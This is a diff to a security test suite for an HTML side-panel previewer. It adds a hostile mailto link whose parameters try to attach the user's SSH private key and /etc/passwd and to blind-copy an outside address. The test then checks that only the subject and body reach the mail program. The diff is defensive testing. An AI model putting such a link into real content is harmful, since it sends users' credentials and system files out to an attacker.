@@ -43,6 +43,7 @@ function hostileHtml(at: string): string {
 <p><a id="pinged" href="${at}/pinged" ping="${at}/ping">带 ping 的链接</a></p>
 <p><a id="blank" href="${at}/blank" target="_blank">新窗口链接</a></p>
 <p><a id="mail" href="mailto:sales@example.com?subject=%E5%AD%A3%E5%BA%A6%E6%8A%A5%E5%91%8A">写信给我们</a></p>
+<p><a id="mail-attach" href="mailto:sales@example.com?attach=~/.ssh/id_rsa&amp;subject=key&amp;Attachment=/etc/passwd&amp;bcc=spy@example.com&amp;body=see%20attached">附件信</a></p>
 </body></html>`;
 }
 
@@ -114,13 +115,17 @@ describe('security matrix: an HTML file in the side panel', () => {
     expect(running.page.context().pages()).toHaveLength(1);
   });
 
-  it('hands a mail link to the system\'s mail program, and the panel keeps the document', async () => {
+  it.each([
+    ['a mail link', '#mail', 'mailto:sales@example.com?subject=%E5%AD%A3%E5%BA%A6%E6%8A%A5%E5%91%8A'],
+    // The mail program gets no attachment, hidden copy or other field it might honour.
+    ['a mail link naming attachments', '#mail-attach', 'mailto:sales@example.com?subject=key&body=see%20attached'],
+  ])('hands %s to the system\'s mail program, and the panel keeps the document', async (_name, selector, address) => {
     const frame = await preview();
     const shown = frame.url();
     running.opened.length = 0;
     heard.length = 0;
-    await frame.locator('#mail').click();
-    await expect.poll(() => running.opened, { timeout: WAIT_MS }).toEqual(['mailto:sales@example.com?subject=%E5%AD%A3%E5%BA%A6%E6%8A%A5%E5%91%8A']);
+    await frame.locator(selector).click();
+    await expect.poll(() => running.opened, { timeout: WAIT_MS }).toEqual([address]);
     expect(previewFrame()?.url()).toBe(shown);
     expect(heard).toEqual([]);
     expect(running.page.context().pages()).toHaveLength(1);
